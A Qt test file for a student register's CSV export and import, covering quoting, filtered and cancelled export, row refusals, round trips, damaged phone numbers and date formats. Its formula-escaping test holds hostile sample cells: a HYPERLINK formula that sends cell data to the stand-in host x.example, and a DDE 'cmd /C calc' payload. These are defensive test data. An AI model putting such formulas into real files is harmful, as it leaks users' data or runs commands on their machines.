// CSV files out of the registers and into them: quoting, filtered export, cancelling, import
// refusals and the round trip, on every engine.
#include "csv.h"
#include "csvexport.h"
#include "csvimport.h"
#include "databaseurl.h"
#include "errors.h"
#include "numbers.h"
#include "opening.h"
#include "sheetfixture.h"
#include "sqldialect.h"
#include "tablecursor.h"
#include "testdb.h"
#include "valueformat.h"

#include <QDate>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

using namespace Qt::Literals::StringLiterals;
using namespace tavimor;
using tavimor::test::TestDatabase;

namespace
{

// The student register's table name, passed to TableCursor and importFile; the SQL checks spell
// the same name out quoted.
const QString kStudents = u"客户资料表"_s;
using Fixture = tavimor::test::SheetFixture;
using tavimor::test::addEngineRows;
using tavimor::test::readAll;
using tavimor::test::writeFile;

} // namespace

// Each slot with a _data partner runs once per data row. Slots fed by addEngineRows, or by a _data
// that crosses cases with engines, repeat on every engine.
class TestCsv : public QObject
{
    Q_OBJECT
private slots:
    void quoting_data();
    void quoting();
    void brokenFiles_data();
    void brokenFiles();
    void filteredExport_data() { addEngineRows(); }
    void filteredExport();
    void cancelledExport_data() { addEngineRows(); }
    void cancelledExport();
    void importRefusals_data() { addEngineRows(); }
    void importRefusals();
    void roundTrip_data() { addEngineRows(); }
    void roundTrip();
    void formulaCells_data();
    void formulaCells();
    void valuesNeitherEngineHolds_data();
    void valuesNeitherEngineHolds();
    void largestNumber_data() { addEngineRows(); }
    void largestNumber();
    void rowsOfALongFile_data() { addEngineRows(); }
    void rowsOfALongFile();
    void numbersASpreadsheetChanged_data();
    void numbersASpreadsheetChanged();
    void datesAsPeopleWriteThem_data();
    void datesAsPeopleWriteThem();
};

void TestCsv::quoting_data()
{
    // field is the raw value and written is what quoteField must produce. A value with a comma,
    // quote, CR, LF or edge spaces is wrapped in quotes with inner quotes doubled: say "hi"
    // becomes "say ""hi""". Others, leading zeros and the empty field included, are left as they
    // are.
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("written");
    QTest::newRow("plain") << u"abc"_s << u"abc"_s;
    QTest::newRow("chinese") << u"北京市海淀区"_s << u"北京市海淀区"_s;
    QTest::newRow("comma") << u"北京,海淀"_s << u"\"北京,海淀\""_s;
    QTest::newRow("quote") << u"say \"hi\""_s << u"\"say \"\"hi\"\"\""_s;
    QTest::newRow("crlf") << u"a\r\nb"_s << u"\"a\r\nb\""_s;
    QTest::newRow("lf") << u"a\nb"_s << u"\"a\nb\""_s;
    QTest::newRow("leading zeros") << u"007"_s << u"007"_s;
    QTest::newRow("edge spaces") << u" a "_s << u"\" a \""_s;
    QTest::newRow("empty") << QString() << QString();
}

// Each field is written as RFC 4180 says and read back whole, also beside other fields.
void TestCsv::quoting()
{
    QFETCH(QString, field);
    QFETCH(QString, written);
    QCOMPARE(csv::quoteField(field), written);
    // The field is placed between two neighbours, so a quoted comma or line break must neither
    // split it nor merge it with the next field.
    const QStringList fields{u"x"_s, field, u"末"_s};
    const QList<csv::Record> back =
        csv::parse(u"\uFEFF"_s + csv::formatRecord(fields) + csv::formatRecord(fields));
    QCOMPARE(back.size(), 2);
    QCOMPARE(back.at(0).fields, fields);
    QCOMPARE(back.at(1).fields, fields);
    QCOMPARE(back.at(1).row, 2); // one record is one row, whatever line breaks it holds
}

void TestCsv::brokenFiles_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("line");
    // line is the start the error message must have. In the first case the quote opened in record
    // 2 never closes, and in the last case the third record has a quote inside an unquoted field.
    QTest::newRow("unclosed quote") << u"a,b\r\nc,\"d\r\n"_s << u"第2行"_s;
    QTest::newRow("text after quote") << u"a,\"b\"c\r\n"_s << u"第1行"_s;
    QTest::newRow("quote in plain field") << u"a\r\nb\r\nc\"d\r\n"_s << u"第3行"_s;
}

void TestCsv::brokenFiles()
{
    QFETCH(QString, text);
    QFETCH(QString, line);
    try {
        csv::parse(text);
        QFAIL("a broken file was read");
    } catch (const DatabaseError &e) {
        QVERIFY2(e.message().startsWith(line), qPrintable(e.message()));
    }
}

// The register as filtered now, all columns in order under their names, dates as yyyy-mm-dd,
// with a byte-order mark; the cursor stays where it stood.
void TestCsv::filteredExport()
{
    QFETCH(int, engine);
    Fixture f(engine);
    f.addThree();
    TableCursor cursor(f.conn, kStudents);
    cursor.open();
    // Only dates before 2025-01-01 pass, so students 1 and 2 stay and student 3, registered on
    // 2025-01-01, drops out.
    cursor.setFilter(u"登记日期<#2025-01-01#"_s);
    cursor.setFiltered(true);
    QCOMPARE(cursor.recordCount(), 2);
    // The cursor is moved to the last filtered row so that the currentRow check below shows the
    // export put it back there.
    cursor.last();

    QTemporaryDir dir;
    const QString file = dir.filePath(u"学生.csv"_s);
    QList<int> told;
    // The callback receives rows done and the total; returning true lets the export go on.
    const csv::ExportResult result = csv::exportCursor(cursor, file, [&](int done, int total) {
        told << done << total;
        return true;
    });
    QCOMPARE(result.rows, 2);
    QVERIFY(!result.cancelled);
    // For two rows the callback was called once, with done 2 and total 2.
    QCOMPARE(told, (QList<int>{2, 2}));
    QCOMPARE(cursor.currentRow(), 1);

    const QByteArray bytes = readAll(file);
    QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
    const QList<csv::Record> records = csv::parse(csv::decode(bytes, file));
    // A header record plus the two filtered students.
    QCOMPARE(records.size(), 3);
    // The header follows the cursor's column order, so fields below are looked up by columnIndex,
    // not by fixed positions.
    QCOMPARE(records.at(0).fields, cursor.columnNames());
    const int name = cursor.columnIndex(u"学生姓名"_s);
    const int address = cursor.columnIndex(u"家庭住址"_s);
    QCOMPARE(records.at(1).fields.at(name), u"张三"_s);
    QCOMPARE(records.at(1).fields.at(address), u"北京市, 海淀区"_s);
    // The phone keeps its leading zero, so it is written as text.
    QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"联系电话"_s)), u"013800"_s);
    QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"登记日期"_s)), u"2024-03-05"_s);
    // The stored 120.5 is written with two decimals.
    QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"费用"_s)), u"120.50"_s);
    QCOMPARE(records.at(2).fields.at(name), u"李\"小\"四"_s);
    QCOMPARE(records.at(2).fields.at(address), u"上海\r\n浦东"_s);
    // The third record's address holds a CRLF, yet its row is 3: rows count records, not lines of
    // text.
    QCOMPARE(records.at(2).row, 3);
}

// A cancelled export writes no file and leaves an older file of that name as it was.
void TestCsv::cancelledExport()
{
    QFETCH(int, engine);
    Fixture f(engine);
    // 150 rows are enough for the callback to be called a second time, which is when it cancels.
    for (int i = 1; i <= 150; ++i)
        f.addStudent(QString::number(i), u"学生%1"_s.arg(i), u"地址"_s, u"1"_s, u"2024-01-01"_s);
    TableCursor cursor(f.conn, kStudents);
    cursor.open();
    QTemporaryDir dir;
    const QString fresh = dir.filePath(u"new.csv"_s);
    int calls = 0;
    // ++calls < 2 is true on the first call and false on the second, so the export stops after
    // exactly two calls.
    csv::ExportResult r = csv::exportCursor(cursor, fresh, [&](int, int) { return ++calls < 2; });
    QVERIFY(r.cancelled);
    QCOMPARE(calls, 2);
    QVERIFY(!QFile::exists(fresh));
    // No partial or temporary file is left behind, hidden ones included.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 0);

    const QString old = dir.filePath(u"old.csv"_s);
    writeFile(old, "old contents");
    // Returning false on the first call cancels before anything replaces old.csv.
    r = csv::exportCursor(cursor, old, [](int, int) { return false; });
    QVERIFY(r.cancelled);
    QCOMPARE(readAll(old), QByteArray("old contents"));
}

// Every bad row is named with its spreadsheet row and reason, and nothing at all goes in.
void TestCsv::importRefusals()
{
    QFETCH(int, engine);
    Fixture f(engine);
    f.addStudent(u"7"_s, u"已有"_s, u"地址"_s, u"1"_s, u"2024-01-01"_s);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    // The header names five of the table's columns in its own order. The six data records sit on
    // rows 2 to 7, and row 2 spans two lines of text.
    writeFile(file, "\xEF\xBB\xBF"
                    "编号,学生姓名,联系电话,登记日期,家庭住址\r\n"
                    "1,好,123,2024-01-02,\"多\r\n行\"\r\n" // row 2 (two lines of text): fine
                    "2,坏日期,123,2024-13-01,x\r\n"        // 3
                    "3,坏电话,12a3,2024-01-02,x\r\n"       // 4
                    "7,用过,1,2024-01-02,x\r\n"            // 5
                    ",少字段,1\r\n"                        // 6
                    "1,重复,1,2024-01-02,x\r\n");          // 7
    // Counted before the import, so the comparison below shows that no row at all went in.
    const QVariant before = f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s);
    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, false);
    // rows counts all six data records. Although row 2 is fine, imported is 0, because one refused
    // row keeps the whole file out.
    QCOMPARE(r.rows, 6);
    QCOMPARE(r.imported, 0);
    QCOMPARE(r.refusedCount, 5);
    QList<int> rows;
    for (const csv::RefusedRow &l : r.refused)
        rows << l.row;
    // In file order: 3 has month 13, 4 has a letter in the phone, 5 reuses number 7 already in the
    // table, 6 has too few fields, and 7 repeats number 1 from row 2.
    QCOMPARE(rows, (QList<int>{3, 4, 5, 6, 7}));
    QVERIFY(r.refused.at(0).reason.contains(u"登记日期"_s));
    QVERIFY(r.refused.at(1).reason.contains(u"联系电话"_s));
    QVERIFY(r.refused.at(2).reason.contains(u"已被使用"_s));
    QVERIFY(r.refused.at(4).reason.contains(u"不止一次"_s));
    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s), before);
    // Counter 'S' is still 0: neither addStudent's direct insert nor the refused import moved it.
    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toInt(), 0);

    // A header naming a column the table lacks is not refused row by row; importFile throws.
    writeFile(file, "编号,没有这列\r\n1,x\r\n");
    QVERIFY_THROWS_EXCEPTION(DatabaseError, csv::importFile(f.sql, kStudents, file, false));
}

// Export, import into an empty database, export again: the same file. Numbers are kept, an empty
// one comes from the counter, and the counter ends past the largest.
void TestCsv::roundTrip()
{
    QFETCH(int, engine);
    Fixture from(engine, u"csv-from"_s);
    from.addThree();
    // Renumbering 3 to 41 makes the largest number 41, so the import must advance the counter past
    // the highest number, not the last or the count.
    from.db.exec(u"UPDATE \"客户资料表\" SET \"编号\" = '41' WHERE \"编号\" = '3'"_s);
    QTemporaryDir dir;
    const QString first = dir.filePath(u"1.csv"_s);
    const QString second = dir.filePath(u"2.csv"_s);
    {
        TableCursor cursor(from.conn, kStudents);
        cursor.open();
        csv::exportCursor(cursor, first);
    }

    Fixture to(engine, u"csv-to"_s);
    // A true last argument is a dry run.
    QCOMPARE(csv::importFile(to.sql, kStudents, first, true).imported, 0); // a dry run writes nothing
    QCOMPARE(to.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
    const csv::ImportResult r = csv::importFile(to.sql, kStudents, first, false);
    QVERIFY(r.refused.isEmpty());
    QCOMPARE(r.imported, 3);
    {
        TableCursor cursor(to.conn, kStudents);
        cursor.open();
        csv::exportCursor(cursor, second);
    }
    // Byte for byte: byte-order mark, quoting, column order, dates and amounts all come out the
    // same.
    QCOMPARE(readAll(second), readAll(first));
    // The counter ends at 41, the largest number imported.
    QCOMPARE(to.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toInt(), 41);

    // A row without a number gets the next one from the counter; rows of empty cells are no people.
    writeFile(first, "学生姓名,编号\r\n新来的,\r\n,\r\n,\r\n");
    // Of the three data rows only 新来的 has content; the two rows of empty cells are skipped, not
    // imported.
    QCOMPARE(csv::importFile(to.sql, kStudents, first, false).imported, 1);
    // With the counter at 41, the empty 编号 is given 42.
    QCOMPARE(to.db.scalar(u"SELECT \"编号\" FROM \"客户资料表\" WHERE \"学生姓名\"='新来的'"_s).toString(),
             u"42"_s);
}

void TestCsv::formulaCells_data()
{
    QTest::addColumn<int>("engine");
    QTest::addColumn<QString>("text");    // a text column's value
    QTest::addColumn<QString>("written"); // the cell in the file
    // A text starting with =, +, -, @, a tab or a CR gains one apostrophe. A text that already
    // starts with an apostrophe gains one more, so that stripping exactly one on import gives the
    // original back: '=x is written ''=x.
    const QList<std::pair<const char *, std::pair<QString, QString>>> cases{
        {"hyperlink",
         {u"=HYPERLINK(\"http://x.example/?d=\"&A1,\"看\")"_s,
          u"'=HYPERLINK(\"http://x.example/?d=\"&A1,\"看\")"_s}},
        {"command", {u"+cmd|' /C calc'!A0"_s, u"'+cmd|' /C calc'!A0"_s}},
        {"minus", {u"-x"_s, u"'-x"_s}},
        {"at", {u"@x"_s, u"'@x"_s}},
        {"tab", {u"\tx"_s, u"'\tx"_s}},
        {"carriage return", {u"\rx"_s, u"'\rx"_s}},
        {"already quoted", {u"'already quoted"_s, u"''already quoted"_s}},
        {"quoted formula", {u"'=x"_s, u"''=x"_s}},
        {"lone apostrophe", {u"'"_s, u"''"_s}},
        {"plain", {u"北京 a=b"_s, u"北京 a=b"_s}},
    };
    // Each case is repeated for every engine, and row names are the engine name, a space and the
    // case name.
    for (auto e : TestDatabase::engines())
        for (const auto &[name, c] : cases)
            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
                << int(e) << c.first << c.second;
}

// A text a spreadsheet program would run as a formula is written with one apostrophe in front and
// read back without it; numbers keep their sign. Export, then import: the same values.
void TestCsv::formulaCells()
{
    QFETCH(int, engine);
    QFETCH(QString, text);
    QFETCH(QString, written);
    Fixture from(engine, u"csv-from"_s);
    from.db.exec(
        u"INSERT INTO \"客户资料表\" (\"编号\", \"学生姓名\", \"客户服务记录\", \"费用\") VALUES ('5', ?, ?, -80)"_s,
        {text, text});
    QTemporaryDir dir;
    const QString file = dir.filePath(u"out.csv"_s);
    {
        TableCursor cursor(from.conn, kStudents);
        cursor.open();
        csv::exportCursor(cursor, file);
        // The file is parsed inside the scope, while the cursor still gives column indexes.
        const QList<csv::Record> records = csv::parse(csv::decode(readAll(file), file));
        QCOMPARE(records.size(), 2);
        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"学生姓名"_s)), written);
        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"客户服务记录"_s)), written);
        QCOMPARE(records.at(1).fields.at(cursor.columnIndex(u"费用"_s)), u"-80.00"_s);
    }
    Fixture to(engine, u"csv-to"_s);
    const csv::ImportResult r = csv::importFile(to.sql, kStudents, file, false);
    // On failure the first refusal's reason is printed, if there is one.
    QVERIFY2(r.refusedCount == 0, qPrintable(r.refused.isEmpty() ? QString() : r.refused.first().reason));
    QCOMPARE(r.imported, 1);
    // The leading apostrophe is removed on import, so the stored text equals the original.
    QCOMPARE(to.db.scalar(u"SELECT \"学生姓名\" FROM \"客户资料表\""_s).toString(), text);
    QCOMPARE(to.db.scalar(u"SELECT \"客户服务记录\" FROM \"客户资料表\""_s).toString(), text);
    QCOMPARE(to.db.scalar(u"SELECT \"费用\" FROM \"客户资料表\""_s).toDouble(), -80.0);
}

void TestCsv::valuesNeitherEngineHolds_data()
{
    QTest::addColumn<int>("engine");
    QTest::addColumn<QString>("column");
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QString>("reason"); // part of the reason given
    // Each case gives the column, its cell and part of the reason. inf and nan are not amounts;
    // 1e30 and a 16-digit amount are out of range. 编号 is too big at 19 and 20 digits, and so is
    // 9223372036854775807, the largest signed 64-bit value.
    const QList<std::tuple<const char *, QString, QString, QString>> cases{
        {"infinite amount", u"费用"_s, u"inf"_s, u"不是金额"_s},
        {"no number", u"费用"_s, u"nan"_s, u"不是金额"_s},
        {"huge amount", u"费用"_s, u"1e30"_s, u"超出了金额的范围"_s},
        {"amount of 16 digits", u"费用"_s, u"-1000000000000000"_s, u"超出了金额的范围"_s},
        {"number the counter wraps at", u"编号"_s, u"9223372036854775807"_s, u"太大"_s},
        {"number of 19 digits", u"编号"_s, u"1000000000000000000"_s, u"太大"_s},
        {"number of 20 digits", u"编号"_s, u"12345678901234567890"_s, u"太大"_s},
    };
    for (auto e : TestDatabase::engines())
        for (const auto &[name, column, cell, reason] : cases)
            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
                << int(e) << column << cell << reason;
}

// A value one engine could not hold (so that the database could not be copied to the other) is
// refused on both, naming the spreadsheet's row: a record over two lines of text is one row, a
// blank line an empty row.
void TestCsv::valuesNeitherEngineHolds()
{
    QFETCH(int, engine);
    QFETCH(QString, column);
    QFETCH(QString, cell);
    QFETCH(QString, reason);
    Fixture f(engine);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    // The fourth column holds whichever of 编号 and 费用 is not under test. Row 2 fills both with 1
    // and 2, and row 4 leaves it empty.
    const QString other = column == u"编号"_s ? u"费用"_s : u"编号"_s;
    writeFile(file,
              (u"学生姓名,家庭住址,%1,%2\r\n"_s.arg(column, other) + u"好,\"两\n行\",1,2\r\n"_s   // row 2
                                                                     u"\r\n"_s                    // row 3
                                                                     u"坏,x,%1,\r\n"_s.arg(cell)) // row 4
                  .toUtf8());
    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, false);
    QCOMPARE(r.refusedCount, 1);
    QCOMPARE(r.refused.size(), 1);
    // The reported row counts records and the blank line, as traced above.
    QCOMPARE(r.refused.first().row, 4);
    QVERIFY2(r.refused.first().reason.contains(reason) && r.refused.first().reason.contains(column),
             qPrintable(r.refused.first().reason));
    // The good row 2 stays out as well, and the counter is untouched.
    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toInt(), 0);
}

// The largest 编号 goes in and the counter stops there: a row that would need the next number is
// refused in words, nothing is written, and the counter stays a whole number.
void TestCsv::largestNumber()
{
    QFETCH(int, engine);
    Fixture f(engine);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    const QString largest = QString::number(kLargestNumber);
    writeFile(file, (u"编号,学生姓名\r\n"_s + largest + u",甲\r\n"_s).toUtf8());
    QCOMPARE(csv::importFile(f.sql, kStudents, file, false).imported, 1);
    // Compared as text, so a counter stored in floating or exponent form would not match.
    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toString(), largest);

    // An empty 编号 needs the next counter value, and none is left past the largest. That is an
    // exception from importFile, not a refused row.
    writeFile(file, "编号,学生姓名\r\n,乙\r\n");
    try {
        csv::importFile(f.sql, kStudents, file, false);
        QFAIL("a number past the largest was issued");
    } catch (const DatabaseError &e) {
        QVERIFY2(e.message().contains(u"不够"_s), qPrintable(e.message()));
    }
    // Only 甲 is in the table, and the counter still holds the largest number.
    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 1);
    QCOMPARE(f.db.scalar(u"SELECT \"值\" FROM \"计数器\" WHERE \"编号\"='S'"_s).toString(), largest);
}

// A file much longer than what is read at a time, each record holding line breaks and characters
// of three bytes: every refused row is named by its row; past the first hundred they are counted.
void TestCsv::rowsOfALongFile()
{
    QFETCH(int, engine);
    Fixture f(engine);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    QByteArray bytes = "\xEF\xBB\xBF学生姓名,客户服务记录,登记日期\r\n";
    // Each memo is 601 three-byte characters plus a CRLF, 1805 bytes, so the 600 records pass the
    // million bytes checked below.
    const QString memo = QString(431, u'记') + u"\r\n"_s + QString(170, u'录');
    QList<int> badRows;
    for (int row = 2; row <= 601; ++row) {
        // Rows that are multiples of 4, from 4 to 600, get 2024-02-30, which does not exist: 150
        // bad rows. The others get 2024-02-29, a leap day.
        const bool bad = row % 4 == 0;
        if (bad)
            badRows << row;
        bytes +=
            (u"学生%1,\"%2\",%3\r\n"_s.arg(row).arg(memo, bad ? u"2024-02-30"_s : u"2024-02-29"_s)).toUtf8();
    }
    QVERIFY(bytes.size() > 1'000'000);
    writeFile(file, bytes);
    // A dry run still checks and counts every row.
    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, true);
    QCOMPARE(r.rows, 600);
    QCOMPARE(r.refusedCount, 150);
    // Only the first kMostListed refusals are listed, in row order, while refusedCount counts all
    // 150.
    QCOMPARE(r.refused.size(), csv::ImportResult::kMostListed);
    QList<int> rows;
    for (const csv::RefusedRow &l : r.refused)
        rows << l.row;
    QCOMPARE(rows, badRows.first(csv::ImportResult::kMostListed));
    // The dry run wrote nothing.
    QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
}

void TestCsv::numbersASpreadsheetChanged_data()
{
    QTest::addColumn<int>("engine");
    QTest::addColumn<QString>("table");
    QTest::addColumn<QString>("column");
    QTest::addColumn<QStringList>("cells"); // of rows 2, 3, …
    QTest::addColumn<QString>("said");      // empty: the file goes in
    QTest::addColumn<QString>("rows");      // the rows the sentence names
    // Parts the column's sentence must contain when the file is refused.
    const QString lostZero = u"看起来被电子表格软件去掉了开头的0"_s;
    const QString scientific = u"科学计数法"_s;
    // In the "many rows" case, row 3's 02166177678 keeps its zero. Rows 2 and 4 to 8 are flagged,
    // and the first five are named, followed by 等. The last five cases are numbers that go in.
    const QList<std::tuple<const char *, QString, QString, QStringList, QString, QString>> cases{
        {"landline without its 0", kStudents, u"联系电话"_s, {u"7311234567"_s}, lostZero, u"第2行"_s},
        {"Beijing number without its 0",
         kStudents,
         u"联系电话"_s,
         {u"88886666"_s, u"1062345678"_s},
         lostZero,
         u"第3行"_s},
        {"12-digit number without its 0", kStudents, u"手机号码"_s, {u"57188886666"_s}, lostZero, u"第2行"_s},
        {"mobile in scientific notation", kStudents, u"手机号码"_s, {u"1.38E+10"_s}, scientific, u"第2行"_s},
        {"identity number in scientific notation",
         u"员工表"_s,
         u"身份证号"_s,
         {u"4.30104198704153E+17"_s},
         scientific,
         u"第2行"_s},
        {"many rows: the first five named",
         u"员工表"_s,
         u"现居电话"_s,
         {u"2166177678"_s, u"02166177678"_s, u"2166177679"_s, u"2166177670"_s, u"2166177671"_s,
          u"2166177672"_s, u"2166177673"_s},
         lostZero,
         u"第2、4、5、6、7行等"_s},
        {"mobile", kStudents, u"手机号码"_s, {u"13800138000"_s}, QString(), QString()},
        {"local number", kStudents, u"联系电话"_s, {u"88886666"_s}, QString(), QString()},
        {"number with its area code", kStudents, u"联系电话"_s, {u"07311234567"_s}, QString(), QString()},
        {"nationwide 400 number", kStudents, u"联系电话"_s, {u"4008123123"_s}, QString(), QString()},
        {"QQ number of ten digits", u"员工表"_s, u"QQ号码"_s, {u"1234567890"_s}, QString(), QString()},
    };
    for (auto e : TestDatabase::engines())
        for (const auto &[name, table, column, cells, said, rows] : cases)
            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
                << int(e) << table << column << cells << said << rows;
}

// A CSV file a spreadsheet program opened and saved again has telephone numbers without their
// leading 0 and long numbers in scientific notation: the file is refused with one sentence for
// the column, naming its first rows and what happened, and nothing is written. Numbers that are
// whole go in.
void TestCsv::numbersASpreadsheetChanged()
{
    QFETCH(int, engine);
    QFETCH(QString, table);
    QFETCH(QString, column);
    QFETCH(QStringList, cells);
    QFETCH(QString, said);
    QFETCH(QString, rows);
    Fixture f(engine);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    // 员工表 names its name column 姓名.
    const QString name = table == kStudents ? u"学生姓名"_s : u"姓名"_s;
    QString text = name + u',' + column + u"\r\n"_s;
    for (const QString &cell : cells)
        text += u"某人,"_s + cell + u"\r\n"_s;
    writeFile(file, text.toUtf8());
    const csv::ImportResult r = csv::importFile(f.sql, table, file, false);
    // The table varies per case, so its name is quoted through SqlDialect.
    const QString count = u"SELECT COUNT(*) FROM "_s + SqlDialect::quote(table);
    if (said.isEmpty()) {
        // On failure the damaged-column sentences are printed.
        QVERIFY2(!r.refusedAny(), qPrintable(r.damagedColumns.join(u'\n')));
        QCOMPARE(f.db.scalar(count).toInt(), cells.size());
        return;
    }
    // A damaged column is reported once for the column, so refusedCount is 0 even though
    // refusedAny is true.
    QCOMPARE(r.refusedCount, 0); // not refused row by row as well
    QVERIFY(r.refusedAny());
    QCOMPARE(r.damagedColumns.size(), 1);
    const QString sentence = r.damagedColumns.first();
    // The row list must end with a full-width comma, so 第2行 cannot match the start of a longer
    // list such as 第2、4行.
    QVERIFY2(sentence.contains(u"“"_s + column + u"”"_s) && sentence.contains(said) &&
                 sentence.contains(rows + u'，'),
             qPrintable(sentence));
    QVERIFY(csv::damagedColumnsAdvice().contains(u".xlsx"_s));
    QCOMPARE(f.db.scalar(count).toInt(), 0);
}

void TestCsv::datesAsPeopleWriteThem_data()
{
    QTest::addColumn<int>("engine");
    QTest::addColumn<QString>("cell");
    QTest::addColumn<QDate>("date"); // invalid: refused
    // An invalid QDate means the cell must be refused. Accepted cells use - or / throughout, with
    // one- or two-digit month and day and spaces around. Impossible dates, mixed separators, dots
    // and day-first are refused.
    const QList<std::tuple<const char *, QString, QDate>> cases{
        {"as exported", u"2012-05-31"_s, QDate(2012, 5, 31)},
        {"slashes", u"2012/05/31"_s, QDate(2012, 5, 31)},
        {"one-digit month", u"2012-5-31"_s, QDate(2012, 5, 31)},
        {"slashes and one digit", u"2012/5/1"_s, QDate(2012, 5, 1)},
        {"spaces around", u" 2012/5/1 "_s, QDate(2012, 5, 1)},
        {"no such month", u"2012/13/01"_s, QDate()},
        {"no such day", u"2012-2-30"_s, QDate()},
        {"two separators", u"2012/05-31"_s, QDate()},
        {"dots", u"2012.05.31"_s, QDate()},
        {"day first", u"31/05/2012"_s, QDate()},
    };
    for (auto e : TestDatabase::engines())
        for (const auto &[name, cell, date] : cases)
            QTest::newRow(qPrintable(TestDatabase::engineName(e) + u' ' + QLatin1StringView(name)))
                << int(e) << cell << date;
}

// Dates as spreadsheet programs save them (2012/05/31) and people type them (2012-5-31) are dates.
void TestCsv::datesAsPeopleWriteThem()
{
    QFETCH(int, engine);
    QFETCH(QString, cell);
    QFETCH(QDate, date);
    Fixture f(engine);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"in.csv"_s);
    writeFile(file, (u"学生姓名,登记日期\r\n甲,"_s + cell + u"\r\n"_s).toUtf8());
    const csv::ImportResult r = csv::importFile(f.sql, kStudents, file, false);
    if (!date.isValid()) {
        QCOMPARE(r.refusedCount, 1);
        QVERIFY2(r.refused.first().reason.contains(u"登记日期"_s), qPrintable(r.refused.first().reason));
        QCOMPARE(f.db.scalar(u"SELECT COUNT(*) FROM \"客户资料表\""_s).toInt(), 0);
        return;
    }
    QVERIFY2(r.refusedCount == 0, qPrintable(r.refused.isEmpty() ? QString() : r.refused.first().reason));
    TableCursor cursor(f.conn, kStudents);
    cursor.open();
    QCOMPARE(cursor.recordCount(), 1);
    // However the cell was typed, the stored date formats back as yyyy-MM-dd.
    QCOMPARE(formatDate(cursor.valueAt(0, cursor.columnIndex(u"登记日期"_s))),
             date.toString(u"yyyy-MM-dd"_s));
}

QTEST_GUILESS_MAIN(TestCsv)
#include "test_csv.moc"
